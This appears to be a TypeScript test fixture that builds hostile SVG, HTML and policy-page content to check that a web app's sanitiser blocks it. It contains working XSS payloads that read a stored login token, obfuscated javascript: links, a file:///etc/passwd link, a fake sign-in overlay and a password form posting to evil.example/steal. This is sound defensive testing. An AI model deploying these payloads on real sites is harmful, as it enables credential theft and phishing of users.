// What the hostile switch answers with. Every script here tries to read the login token on the page's
// origin and tells the backend (`/__test/pwned`) and the preference store when it ran, so a test can see
// that none of them ever did.

export const stealScript =
  "<script>localStorage.setItem('pwned', String(localStorage.getItem('zormel.stavmix_token')));" +
  "fetch('/__test/pwned', { method: 'POST', body: location.origin })</script>";

const stealHandler =
  "localStorage.setItem('pwned', String(localStorage.getItem('zormel.stavmix_token')));" +
  "fetch('/__test/pwned', { method: 'POST', body: location.origin })";

const svg =
  `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="120" onload="${stealHandler}">` +
  `<rect width="120" height="120" fill="red"/>${stealScript}</svg>`;

const html = `<!doctype html><html><body><h1>Not a picture</h1>${stealScript}</body></html>`;

/** A picture host's hostile answer: an SVG or HTML document, or an SVG that claims to be a PNG. */
export function hostilePicture(mode: 'svg' | 'html' | 'disguised'): { body: string; type: string } {
  if (mode === 'svg') return { body: svg, type: 'image/svg+xml' };
  if (mode === 'html') return { body: html, type: 'text/html; charset=UTF-8' };
  return { body: svg, type: 'image/png' };
}

/** Links with the schemes and tricks a policy page must never open, in the order they are shown. */
export const oddLinks: [label: string, href: string][] = [
  ['script link', 'javascript:window.__pwned=1'],
  ['mixed case script link', 'JaVaScRiPt:window.__pwned=1'],
  ['script link behind a blank', ' javascript:window.__pwned=1'],
  ['script link split by a tab', 'java&#x09;script:window.__pwned=1'],
  ['script link split by a line break', 'java&#x0A;script:window.__pwned=1'],
  ['data document', 'data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;'],
  ['vbscript link', 'vbscript:msgbox(1)'],
  ['file link', 'file:///etc/passwd'],
  ['blob link', 'blob:http://127.0.0.1/4a1e'],
  ['intent link', 'intent://scan#Intent;scheme=zxing;end'],
  ['other host without scheme', '//evil.example/login'],
  ['other host behind a backslash', '/\\evil.example/login'],
  ['ftp link', 'ftp://files.example/list'],
  ['unknown page', '/no-such-page'],
];

/** Links a policy page may open. */
export const goodLinks: [label: string, href: string][] = [
  ['outside page', 'https://zormel.example/terms'],
  ['help page', '/help-and-support'],
];

/** A policy page written to escape its box, collect passwords, load outside pictures and open odd links. */
export function hostilePage(): string {
  const links = [...oddLinks, ...goodLinks]
    .map(([label, href]) => `<li><a href="${href}">${label}</a></li>`)
    .join('');
  return [
    '<h2>Hostile policy</h2>',
    '<style>body { background: red !important; } header, nav { display: none !important; }</style>',
    '<div style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200, 0, 0, 0.9)" ' +
      'data-hostile="overlay"><p>Your session expired. Sign in again below.</p></div>',
    '<div class="overlay" style="position: absolute; top: -500px; left: 0; width: 4000px; height: 4000px" ' +
      'data-hostile="absolute">Cover</div>',
    '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="Password">' +
      '<textarea name="note">note</textarea><select name="pick"><option>one</option></select>' +
      '<button type="submit">Sign in</button></form>',
    '<input type="image" src="https://evil.example/button.png" alt="go">',
    '<img src="https://evil.example/track.png" alt="outside picture">',
    '<img src="data:image/png;base64,iVBORw0KGgo=" alt="data picture">',
    '<img src="/storage/app/public/product/apple.webp" srcset="https://evil.example/apple-2x.png 2x" ' +
      'alt="stored picture">',
    '<svg width="10" height="10"><image href="https://evil.example/svg.png"/></svg>',
    '<video src="https://evil.example/v.mp4" poster="https://evil.example/poster.png"></video>',
    '<audio src="https://evil.example/a.mp3" autoplay></audio>',
    '<picture><source srcset="https://evil.example/p.webp"><img src="/storage/app/public/product/milk.webp" ' +
      'alt="picture element"></picture>',
    '<table background="https://evil.example/table.png"><tr><td>Table</td></tr></table>',
    '<iframe src="https://evil.example/frame"></iframe>',
    '<object data="https://evil.example/object"></object>',
    '<link rel="stylesheet" href="https://evil.example/style.css">',
    `<p onmouseover="${stealHandler}">Hover text</p>`,
    `<img src="/storage/app/public/product/missing.png" onerror="${stealHandler}" alt="broken picture">`,
    stealScript,
    `<ul>${links}</ul>`,
  ].join('\n');
}
